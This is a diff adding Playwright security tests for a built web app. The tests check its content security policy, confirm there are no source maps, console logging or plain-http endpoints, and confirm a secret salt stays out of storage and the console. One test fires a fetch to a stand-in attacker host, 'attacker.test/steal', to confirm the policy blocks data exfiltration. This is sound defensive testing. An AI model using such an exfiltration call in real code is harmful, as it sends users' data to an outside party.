@@ -1,0 +1,59 @@
+import { readdirSync, readFileSync } from 'node:fs';
+import { join } from 'node:path';
+import { test, expect } from './support';
+
+const www = process.env.WWW_DIR ?? 'www';
+const salt: string = JSON.parse(readFileSync('settings/development.json', 'utf8')).salt;
+
+test.describe('the built app', () => {
+  test('carries a content security policy that keeps scripts and connections to the app', async ({ page }) => {
+    await page.addInitScript(() => {
+      (window as unknown as { __violations: string[] }).__violations = [];
+      document.addEventListener('securitypolicyviolation', (e) =>
+        (window as unknown as { __violations: string[] }).__violations.push(`${e.violatedDirective} ${e.blockedURI}`),
+      );
+    });
+    await page.goto('/');
+    await expect(page.getByText('Equipment', { exact: true }).first()).toBeVisible();
+
+    const csp = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(csp).toContain("script-src 'self'");
+    expect(csp).toContain("object-src 'none'");
+    // The app's own start-up breaks no rule of its policy.
+    expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);
+
+    const outcome = await page.evaluate(() =>
+      fetch('https://attacker.test/steal').then(
+        () => 'sent',
+        () => 'blocked',
+      ),
+    );
+    expect(outcome).toBe('blocked');
+    const violations = await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
+    expect(violations.some((v) => v.startsWith('connect-src'))).toBe(true);
+  });
+
+  test('ships no console logging and no source maps', () => {
+    const files = readdirSync(www, { recursive: true }).map(String);
+    expect(files.some((f) => f.endsWith('.map'))).toBe(false);
+    for (const file of files.filter((f) => f.endsWith('.js'))) {
+      const code = readFileSync(join(www, file), 'utf8');
+      expect(code, file).not.toMatch(/console\.(log|debug|info)\(/);
+      // Only XML namespace names may be written with http://; no endpoint is.
+      const endpoints = (code.match(/http:\/\/[\w.-]+\.[a-z]{2,}[^\s"'`]*/g) ?? []).filter(
+        (url) => !url.startsWith('http://www.w3.org/'),
+      );
+      expect(endpoints, file).toEqual([]);
+    }
+  });
+
+  test('keeps the salt out of storage and the console', async ({ page }) => {
+    const console: string[] = [];
+    page.on('console', (message) => console.push(message.text()));
+    await page.goto('/');
+    await expect(page.getByText('Equipment', { exact: true }).first()).toBeVisible();
+    const storage = await page.evaluate(() => JSON.stringify({ ...localStorage, ...sessionStorage }));
+    expect(storage).not.toContain(salt);
+    expect(console.join('\n')).not.toContain(salt);
+  });
+});
